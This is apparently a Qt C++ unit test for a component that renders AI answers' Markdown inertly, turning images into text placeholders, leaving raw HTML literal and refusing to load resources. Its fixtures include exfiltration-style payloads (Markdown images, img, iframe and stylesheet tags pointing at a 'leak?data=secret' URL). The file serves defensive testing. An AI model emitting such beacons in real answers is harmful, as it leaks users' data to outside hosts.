// An answer's Markdown laid out inertly: images become placeholders naming their
// address, raw HTML stays text, and the document loads nothing.
#include "answer_document.h"

#include <QAbstractTextDocumentLayout>
#include <QImage>
#include <QTextBlock>
#include <QTextLayout>
#include <QtTest>

using namespace Qt::StringLiterals;

namespace {

// Walks every fragment of every block and reports whether any of them carries an image format.
bool hasImage(const QTextDocument &document)
{
    for (QTextBlock block = document.begin(); block.isValid(); block = block.next())
        for (auto it = block.begin(); !it.atEnd(); ++it)
            if (it.fragment().charFormat().isImageFormat())
                return true;
    return false;
}

// True when any fragment is heavier than normal weight; with the fromMarkdown rows it shows that
// emphasis, even inside an image description, leaves no bold run behind.
bool hasBold(const QTextDocument &document)
{
    for (QTextBlock block = document.begin(); block.isValid(); block = block.next())
        for (auto it = block.begin(); !it.atEnd(); ++it)
            if (it.fragment().charFormat().fontWeight() > QFont::Normal)
                return true;
    return false;
}

// A point in the middle of the first appearance of `text` in the laid-out document.
QPointF pointOn(const QTextDocument &document, const QString &text)
{
    // An absent text gives (-1, -1) rather than a point inside the document.
    const int at = int(document.toPlainText().indexOf(text));
    if (at < 0)
        return {-1, -1};
    // Example: in the addressAt sentence, "a link" starts at 13 and has 6 characters, so middle is
    // 16, well inside the link rather than on its edge.
    const int middle = at + int(text.size()) / 2;
    const QTextBlock block = document.findBlock(middle);
    const QPointF origin = document.documentLayout()->blockBoundingRect(block).topLeft(); // lays it out
    // Layout positions are block-relative, so the block's start is subtracted before the line is
    // looked up and before the x is taken.
    const QTextLine line = block.layout()->lineForTextPosition(middle - block.position());
    // One pixel right of the cursor lands inside the character, and half the line height puts y in
    // the line's middle; the block's origin turns this into document coordinates.
    return origin + QPointF(line.cursorToX(middle - block.position()) + 1, line.y() + line.height() / 2);
}

} // namespace

class TestAnswerDocument : public QObject
{
    Q_OBJECT

private slots:
    // Each row pairs the Markdown with the plain text the inert document must show; the address
    // only ever appears as characters.
    void fromMarkdown_data()
    {
        QTest::addColumn<QString>("markdown");
        QTest::addColumn<QString>("shown");
        const QString leak = u"http://127.0.0.1:9/leak?data=secret"_s;
        // Placeholder shape: a picture sign, "image:", the description, a dash, then the address
        // without its scheme.
        QTest::newRow("inline image") << u"See ![cat](%1) here"_s.arg(leak)
                                      << u"See 🖼 image: cat — 127.0.0.1:9/leak?data=secret here"_s;
        QTest::newRow("reference-style image") << u"[r]: %1\n![ref cat][r]"_s.arg(leak)
                                               << u"🖼 image: ref cat — 127.0.0.1:9/leak?data=secret"_s;
        QTest::newRow("image inside a link") << u"[![linked](%1)](https://example.com)"_s.arg(leak)
                                             << u"🖼 image: linked — 127.0.0.1:9/leak?data=secret"_s;
        QTest::newRow("emphasis in the description, one placeholder")
            << u"![**big** cat](http://h.example/c.png)"_s << u"🖼 image: big cat — h.example/c.png"_s;
        // Credentials are dropped and the rest of a long address is cut with an ellipsis, here
        // after "goes".
        QTest::newRow("long address shortened, user name dropped")
            << u"![x](https://user:pw@host.example/a/very/long/path/that/goes/on?and=on&on=on)"_s
            << u"🖼 image: x — host.example/a/very/long/path/that/goes…"_s;
        // With no description, both the colon and the text go, leaving the picture sign, "image",
        // a dash and the address.
        QTest::newRow("image without a description")
            << u"a ![](%1) b"_s.arg(leak) << u"a 🖼 image — 127.0.0.1:9/leak?data=secret b"_s;
        // Raw HTML rows expect the markup back character for character, as text rather than as
        // elements.
        QTest::newRow("raw img tag") << u"<img src=\"%1\">"_s.arg(leak) << u"<img src=\"%1\">"_s.arg(leak);
        QTest::newRow("img tag inside a paragraph")
            << u"a <img src=\"%1\"> b"_s.arg(leak) << u"a <img src=\"%1\"> b"_s.arg(leak);
        QTest::newRow("style sheet link") << u"<link rel=\"stylesheet\" href=\"%1\">"_s.arg(leak)
                                          << u"<link rel=\"stylesheet\" href=\"%1\">"_s.arg(leak);
        QTest::newRow("iframe") << u"<iframe src=\"%1\"></iframe>"_s.arg(leak)
                                << u"<iframe src=\"%1\"></iframe>"_s.arg(leak);
        QTest::newRow("inline tag") << u"a <b>bold</b> b"_s << u"a <b>bold</b> b"_s;
        QTest::newRow("less-than, ampersand and emoji") << u"1 < 2 && AT&T 🐾"_s << u"1 < 2 && AT&T 🐾"_s;
        // Inside a code span or block the image syntax is literal and stays as written; only the
        // backticks and fences go.
        QTest::newRow("image in a code span") << u"`![x](%1)`"_s.arg(leak) << u"![x](%1)"_s.arg(leak);
        QTest::newRow("image without a description in a code span")
            << u"`![](%1)`"_s.arg(leak) << u"![](%1)"_s.arg(leak);
        QTest::newRow("image in a code block") << u"```md\n![x](%1)\n<img src=\"%1\">\n```"_s.arg(leak)
                                               << u"![x](%1)\n<img src=\"%1\">"_s.arg(leak);
    }
    void fromMarkdown()
    {
        QFETCH(QString, markdown);
        QFETCH(QString, shown);
        // Besides the text, no row may leave an image object or a bold run in the document.
        const std::unique_ptr<QTextDocument> document = AnswerDocument::fromMarkdown(markdown);
        QCOMPARE(document->toPlainText(), shown);
        QVERIFY(!hasImage(*document));
        QVERIFY(!hasBold(*document));
    }

    // Markdown the answer really writes stays formatted.
    void markdownKeepsItsFormatting()
    {
        // The counterpart to the bold check above: ordinary emphasis still gives bold, and a link
        // shows only its words.
        const std::unique_ptr<QTextDocument> document =
            AnswerDocument::fromMarkdown(u"**bold** and [a link](https://example.com)"_s);
        QVERIFY(hasBold(*document));
        QCOMPARE(document->toPlainText(), u"bold and a link"_s);
    }

    // QTextDocument itself reads a local file named as an image; the answer's does not.
    void theDocumentLoadsNoResource()
    {
        QTemporaryDir dir;
        const QString path = dir.filePath(u"picture.png"_s);
        QImage picture(4, 4, QImage::Format_RGB32);
        picture.fill(Qt::red);
        QVERIFY(picture.save(path));
        const QUrl local = QUrl::fromLocalFile(path);
        // Baseline first: a plain QTextDocument does load the local PNG, so the null results below
        // come from how AnswerDocument's document is set up.
        QVERIFY(!QTextDocument().resource(QTextDocument::ImageResource, local).isNull());

        const std::unique_ptr<QTextDocument> document = AnswerDocument::fromMarkdown(u"text"_s);
        QVERIFY(document->resource(QTextDocument::ImageResource, local).isNull());
        QVERIFY(document->resource(QTextDocument::StyleSheetResource, local).isNull());
        // A data URL needs neither a file nor the network, and it is refused as well.
        QVERIFY(
            document->resource(QTextDocument::ImageResource, QUrl(u"data:image/png;base64,iVBORw0KGgo="_s))
                .isNull());
    }

    // The tooltip's text: the full address under the pointer, nothing elsewhere.
    void addressAt_data()
    {
        // under names the text to point at; address is the full target expected there, empty for
        // plain words.
        QTest::addColumn<QString>("under");
        QTest::addColumn<QString>("address");
        QTest::newRow("link") << u"a link"_s << u"https://example.com/page?q=1"_s;
        // The placeholder shows a shortened address, but the tooltip must give it whole.
        QTest::newRow("image placeholder")
            << u"cat"_s << u"http://127.0.0.1:9/a/very/long/path/to/leak?data=secret"_s;
        QTest::newRow("plain words") << u"Plain"_s << QString();
    }
    void addressAt()
    {
        QFETCH(QString, under);
        QFETCH(QString, address);
        const std::unique_ptr<QTextDocument> document =
            AnswerDocument::fromMarkdown(u"Plain words, [a link](https://example.com/page?q=1) and "
                                         "![cat](http://127.0.0.1:9/a/very/long/path/to/leak?data=secret)"_s);
        // A wide text width leaves room past the end of the text, where the second check points.
        document->setTextWidth(2000);
        const QPointF point = pointOn(*document, under);
        QCOMPARE(AnswerDocument::addressAt(*document, point), address);
        // A point over no text yields an empty string, whichever row runs.
        QCOMPARE(AnswerDocument::addressAt(*document, {1900, 2}), QString());
    }
};

QTEST_MAIN(TestAnswerDocument)
#include "tst_answer_document.moc"
